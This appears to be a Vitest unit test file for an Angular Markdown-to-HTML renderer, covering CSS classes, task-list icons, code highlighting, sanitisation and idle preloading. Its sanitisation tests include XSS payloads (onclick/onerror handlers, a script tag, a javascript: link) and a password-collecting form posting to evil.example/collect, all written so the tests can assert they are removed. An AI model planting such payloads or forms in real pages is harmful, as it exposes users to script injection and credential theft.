/*
 * Checks the HTML that `MarkdownRenderer` produces from Markdown: its classes and icons, the
 * highlighting of code, and what is removed from the text. Most tests go through `parse`, which
 * loads the result into an element so that they can query the structure instead of comparing
 * strings. The last two cover `preload`, whose real work happens after its promise has resolved,
 * so they have to wait for it.
 */
import { TestBed } from '@angular/core/testing';

import { MarkdownRenderer } from './markdown-renderer';

describe('MarkdownRenderer', () => {
  let renderer: MarkdownRenderer;

  beforeEach(() => {
    renderer = TestBed.inject(MarkdownRenderer);
  });

  // The element is never attached to the page; it only serves to read the result.
  const parse = (text: string) => {
    return renderer.toHtml(text).then((html) => {
      const host = document.createElement('div');
      host.innerHTML = html;
      return host;
    });
  };

  it('writes headings with their level class and tables with the bordered classes', async () => {
    const host = await parse('## Article 2\n\n| a | b |\n|---|---|\n| 1 | 2 |\n');
    // Compares the whole `className`, so an extra class would fail as well.
    expect(host.querySelector('h2')!.className).toBe('myh2');
    expect(host.querySelector('table')!.className).toBe('table table-bordered');
    expect(host.querySelectorAll('thead th')).toHaveLength(2);
    expect(host.querySelectorAll('tbody td')).toHaveLength(2);
  });

  it('turns the lower-case task markers into icons and leaves an upper-case X as text', async () => {
    // Four cases in order: done, open, the upper-case marker that stays text, and a plain item.
    const host = await parse('- [x] lu\n- [ ] à lire\n- [X] autre\n- simple\n');
    const items = Array.from(host.querySelectorAll('li'));
    expect(items[0].getAttribute('style')).toBe('list-style: none;');
    expect(items[0].querySelector('i')!.className).toBe('far fa-check-square');
    // The marker itself must be gone from the text, with the icon in its place.
    expect(items[0].textContent!.trim()).toBe('lu');
    expect(items[1].querySelector('i')!.className).toBe('far fa-square');
    expect(items[2].getAttribute('style')).toBeNull();
    expect(items[2].textContent).toContain('[X] autre');
    expect(items[3].querySelector('i')).toBeNull();
  });

  it('highlights a code block of a known language inside an unpadded pre', async () => {
    const host = await parse('```json\n{"a": 1}\n```\n');
    const pre = host.querySelector('pre')!;
    expect(pre.getAttribute('style')).toBe('padding: 0; border-radius: 0;');
    expect(pre.querySelector('code')!.className).toBe('hljs json');
    expect(pre.querySelector('code span')).not.toBeNull();
  });

  it('highlights code blocks nested in lists and quotes, and unlabelled ones, after a text without code', async () => {
    // Rendered first on the same renderer, so highlighting must still work after a text that had
    // no code block. Inline code gets no class.
    const plain = await parse('Du texte **sans** code, avec `un extrait` en ligne.\n');
    expect(plain.querySelector('code')!.className).toBe('');
    // The first block is nested by its indentation under the list item, the second by the quote
    // marks. The second names no language, hence the bare `hljs` class.
    const host = await parse('- point\n\n  ```css\n  a { color: red }\n  ```\n\n> ```\n> <b>x</b>\n> ```\n');
    const blocks = Array.from(host.querySelectorAll('pre code'));
    expect(blocks.map((block) => block.className)).toEqual(['hljs css', 'hljs']);
    expect(blocks.every((block) => block.querySelector('span'))).toBe(true);
  });

  it('removes scripts, event handlers and script addresses, and keeps classes and inline styles', async () => {
    // Mixes what must go with what must stay on the same paragraph: `onclick` is removed while
    // `class` and `style` survive.
    const host = await parse(
      '<p class="note" style="color: red" onclick="alert(1)">Texte</p>\n\n<script>alert(2)</script>\n\n' +
        '[lien](javascript:alert(3)) <img src="x.png" onerror="alert(4)">\n',
    );
    const html = host.innerHTML;
    expect(html).not.toContain('<script');
    expect(html).not.toMatch(/onclick|onerror/);
    expect(html).not.toContain('javascript:');
    const paragraph = host.querySelector('p.note')!;
    expect(paragraph.getAttribute('style')).toBe('color: red');
  });

  it('drops style sheets and linked resources', async () => {
    const host = await parse(
      '<style>ion-app { display: none }</style>\n\n<link rel="stylesheet" href="https://x.example/a.css">\n\nTexte\n',
    );
    expect(host.querySelector('style, link')).toBeNull();
    expect(host.textContent).toContain('Texte');
    // The rules inside `style` must go with the tag; otherwise they would appear as readable text.
    expect(host.textContent).not.toContain('display');
  });

  it('drops forms and their fields with everything written in them', async () => {
    const host = await parse(
      'Avant\n\n<form action="https://evil.example/collect"><label>Votre code secret</label>' +
        '<input name="code" type="password"><button type="submit">Envoyer</button></form>\n\n' +
        '<select><option>Un</option></select><textarea>Note</textarea> Après\n',
    );
    expect(host.querySelector('form, input, button, select, option, textarea')).toBeNull();
    // Covers labels, options and the text area's content, so removing only the tags and keeping
    // their words would fail.
    expect(host.textContent).not.toMatch(/Votre code secret|Envoyer|Un|Note/);
    expect(host.textContent).toContain('Avant');
    expect(host.textContent).toContain('Après');
  });

  it('renders an absent text as nothing', async () => {
    expect(await renderer.toHtml(undefined)).toBe('');
  });

  it('runs a text through the engines once, when the browser is idle after a preload, and not at once', async () => {
    // Parsing by `DOMParser` serves as the sign that a text has gone through the engines.
    const parse = vi.spyOn(DOMParser.prototype, 'parseFromString');
    await renderer.preload();
    // Checked right after the promise resolves: preloading must not do the warm-up within the
    // awaited part.
    expect(parse).not.toHaveBeenCalled();
    await vi.waitFor(() => expect(parse).toHaveBeenCalled());
    // Keeps the count instead of expecting 1, since a single run may parse more than once. The
    // second preload must leave it unchanged.
    const calls = parse.mock.calls.length;
    await renderer.preload();
    // Proving that nothing happens needs a fixed wait, long enough for a second warm-up to have
    // shown itself.
    await new Promise((idle) => setTimeout(idle, 50));
    expect(parse).toHaveBeenCalledTimes(calls);
    // The spy sits on the shared prototype and would otherwise stay in place for the next test.
    parse.mockRestore();
  });
  it('ends a warm-up whose step fails without an error reaching the page', async () => {
    // Takes the library's shared default export, so the failing `sanitize` is the one the renderer
    // meets.
    const purify = (await import('dompurify')).default;
    const parse = vi.spyOn(purify, 'sanitize').mockImplementation(() => {
      throw new Error('page gone');
    });
    const unhandled = vi.fn();
    // The warm-up runs after `preload` has resolved, so its error could not be caught by awaiting;
    // it would surface on the process.
    process.on('uncaughtException', unhandled);
    try {
      await renderer.preload();
      await vi.waitFor(() => expect(parse).toHaveBeenCalled());
      // Leaves time for an escaped error to arrive before the listener is checked.
      await new Promise((idle) => setTimeout(idle, 50));
      expect(unhandled).not.toHaveBeenCalled();
    } finally {
      // Runs even when an expectation fails, so neither the listener nor the broken `sanitize`
      // outlives this test.
      process.off('uncaughtException', unhandled);
      parse.mockRestore();
    }
  });
});
